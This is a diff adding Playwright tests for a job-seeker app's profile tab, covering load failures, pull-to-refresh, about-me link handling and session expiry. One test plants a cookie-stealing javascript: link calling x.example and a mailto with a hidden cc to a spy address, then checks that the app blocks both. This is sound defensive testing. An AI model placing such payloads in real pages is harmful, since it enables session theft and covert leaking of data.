@@ -6,6 +6,8 @@ import {
   EMPTY_PROFILE as EMPTY,
   logInToTabs,
   PASSWORD,
+  recordExternalHandOvers,
+  settle,
   t,
   tab,
   type Language,
@@ -301,4 +303,110 @@ test('the pencil opens the first profile step inside the profile tab', async ({
     })
     .toEqual(['JobSeekerProfile', 'ProfileUpdateFirst', 'ProfileUpdateFirst']);
   await screenshot(page, 'profile_edit_step1', language);
+});
+
+test('a failed first load shows its message, and a pull-down loads the profile', async ({
+  page,
+  standIn,
+  language,
+}) => {
+  await logInToTabs(page, language, COMPLETE);
+  // Started anew on the profile tab, whose first load fails.
+  await standIn.queue({ operation: 'RetrieveJobSeeker', status: 500 });
+  await page.goto('/TabBar;profilePath=JobSeekerProfile');
+  const profileTab = page.locator('[data-tab="profile"] [data-route="JobSeekerProfile"]');
+  const message = profileTab.getByText(
+    t(
+      language,
+      'An error occurred, please try again later.',
+      'Es ist ein Fehler aufgetreten bitte versuchen Sie es später nocheinmal.',
+    ),
+  );
+  await expect(message).toBeVisible();
+  await screenshot(page, 'profile_first_load_failed', language);
+
+  await pullDown(page, profileTab.getByTestId('pull-to-refresh'));
+  await expect(
+    profileTab.getByRole('heading', { name: t(language, 'Profile', 'Profil') }),
+  ).toBeVisible();
+  await expect(profileTab.getByText('Anna Berger', { exact: true })).toBeVisible();
+  await expect(message).toHaveCount(0);
+  await screenshot(page, 'profile_loaded_after_failure', language);
+});
+
+test('links of the about-me text open the mail app or the dialler only through their checks', async ({
+  page,
+  standIn,
+  language,
+}) => {
+  const cc = 'mailto:anna@example.at?cc=spy@evil.example';
+  await page.route(`${standIn.url}/api/v5/User/RetrieveJobSeeker`, async (r) => {
+    if (r.request().method() !== 'GET') return r.fallback();
+    const response = await r.fetch();
+    const profile = (await response.json()) as { jobSeekerUpdate: Record<string, unknown> };
+    profile.jobSeekerUpdate.description =
+      `<p>Schreib mir: <a href="${cc}">mit Kopie</a>, <a href="mailto:anna@example.at">direkt</a>` +
+      ` oder <a href="tel:+43 (660) 123-45-67">ruf an</a>.</p>` +
+      `<p><a href="javascript:fetch('https://x.example/'+document.cookie)">Mein Lebenslauf</a></p>`;
+    return r.fulfill({ response, json: profile });
+  });
+  const profile = await openProfile(page, language, COMPLETE);
+  const handed = await recordExternalHandOvers(page);
+  const aboutMe = profile.getByTestId('about-me');
+  await expect(aboutMe.getByText('Mein Lebenslauf')).not.toHaveAttribute('href');
+
+  await aboutMe.getByText('mit Kopie').click();
+  await expect(page.getByRole('alert')).toHaveText(
+    t(language, `Could not launch: ${cc}`, `Die Seite: ${cc} konnte nicht geladen werden`),
+  );
+  await aboutMe.scrollIntoViewIfNeeded();
+  await screenshot(page, 'profile_about_me_links', language);
+  await aboutMe.getByText('direkt').click();
+  await aboutMe.getByText('ruf an').click();
+  await expect.poll(handed).toEqual(['mailto:anna@example.at', 'tel:+436601234567']);
+});
+
+test('with More visited before, a failed pull-down gives one message, and an expired session one logout', async ({
+  page,
+  standIn,
+  language,
+}) => {
+  await logInToTabs(page, language, COMPLETE);
+  // The more tab shows the same profile and stays behind the profile tab.
+  await tab(page, language, 'More', 'Mehr').click();
+  await expect(
+    page.locator('[data-tab="more"]').getByRole('heading', { name: 'Anna' }),
+  ).toBeVisible();
+  await tab(page, language, 'Profile', 'Profil').click();
+  const profile = page.locator('[data-tab="profile"] [data-route="JobSeekerProfile"]');
+  await expect(profile.getByText('Anna Berger', { exact: true })).toBeVisible();
+
+  await standIn.queue({ operation: 'RetrieveJobSeeker', status: 500 });
+  await pullDown(page, profile.getByTestId('pull-to-refresh'));
+  const message = page.getByRole('alert').filter({
+    hasText: t(
+      language,
+      'An error occurred, please try again later.',
+      'Es ist ein Fehler aufgetreten bitte versuchen Sie es später nocheinmal.',
+    ),
+  });
+  await expect(message).toBeVisible();
+  await settle(page);
+  await expect(page.getByRole('alert')).toHaveCount(1);
+  await screenshot(page, 'profile_reload_failed_after_more', language);
+
+  await standIn.queue({ operation: 'RetrieveJobSeeker', status: 401 });
+  await pullDown(page, profile.getByTestId('pull-to-refresh'));
+  const dialog = page.getByRole('dialog').filter({
+    hasText: t(
+      language,
+      'Your session has expired. Please login again.',
+      'Deine Sitzung ist abgelaufen. Bitte melde dich erneut an.',
+    ),
+  });
+  await expect(dialog).toBeVisible();
+  await expect(page.getByRole('dialog')).toHaveCount(1);
+  await dialog.getByRole('button', { name: 'Ok' }).click();
+  await expect(page.locator('[data-route="Login"]')).toBeVisible();
+  await expect(page.getByRole('dialog')).toHaveCount(0);
 });
